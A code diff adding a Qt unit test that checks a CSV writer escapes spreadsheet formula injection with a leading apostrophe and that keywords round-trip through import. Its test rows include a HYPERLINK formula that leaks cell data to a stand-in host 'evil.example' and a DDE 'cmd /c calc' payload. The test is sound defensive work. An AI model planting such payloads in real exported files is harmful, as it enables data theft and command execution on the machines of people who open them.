@@ -5,6 +5,7 @@
 #include "resources/widgets/dialogs/keyword_csv_import.h"
 #include "resources/widgets/dialogs/transfer_keywords_dialog.h"
 #include "resources/widgets/dialogs/transfer_keywords_view.h"
+#include "services/export/csv_writer.h"
 #include "support/await.h"
 
 #include <QLabel>
@@ -97,6 +98,37 @@ private slots:
         } else {
             QCOMPARE(outcome.keywords, keywords);
         }
+    }
+
+    // Cells a spreadsheet would run as formulas are written with a leading apostrophe, numbers
+    // stay numbers, and the import reads the keywords back as they were.
+    void formulaCellsRoundTrip_data()
+    {
+        QTest::addColumn<QString>("keyword");
+        QTest::addColumn<QString>("written");
+        QTest::newRow("=") << QString(R"x(=hyperlink("http://evil.example/?"&a1,"click"))x")
+                           << QString(R"x("'=hyperlink(""http://evil.example/?""&a1,""click"")")x");
+        QTest::newRow("+") << "+cmd|' /c calc'!a0" << "'+cmd|' /c calc'!a0";
+        QTest::newRow("- with more") << "-2+3+cmd" << "'-2+3+cmd";
+        QTest::newRow("@") << "@sum(1+1)*cmd" << "'@sum(1+1)*cmd";
+        QTest::newRow("negative number") << "-3" << "-3";
+        QTest::newRow("signed decimal") << "+1.5" << "+1.5";
+        QTest::newRow("apostrophe of its own") << "'=x" << "''=x";
+        QTest::newRow("apostrophe before text") << "'quoted" << "'quoted";
+        QTest::newRow("plain") << "photo editor" << "photo editor";
+    }
+    void formulaCellsRoundTrip()
+    {
+        QFETCH(QString, keyword);
+        QFETCH(QString, written);
+        CsvWriter writer;
+        writer.addRecord({"Keyword", "Change"});
+        writer.addRecord({keyword, "-4"});
+        QCOMPARE(writer.text(), "Keyword,Change\r\n" + written + ",-4");
+        QCOMPARE(CsvWriter::encodeField("\t=1+1"), QString("'\t=1+1"));
+        const KeywordCsvImport::Outcome read = KeywordCsvImport::fromBytes(writer.text().toUtf8());
+        QCOMPARE(read.errorKey, QString());
+        QCOMPARE(read.keywords, QStringList{keyword});
     }
 
     // A pipe or a device named like a CSV file is refused at once, without blocking on it or
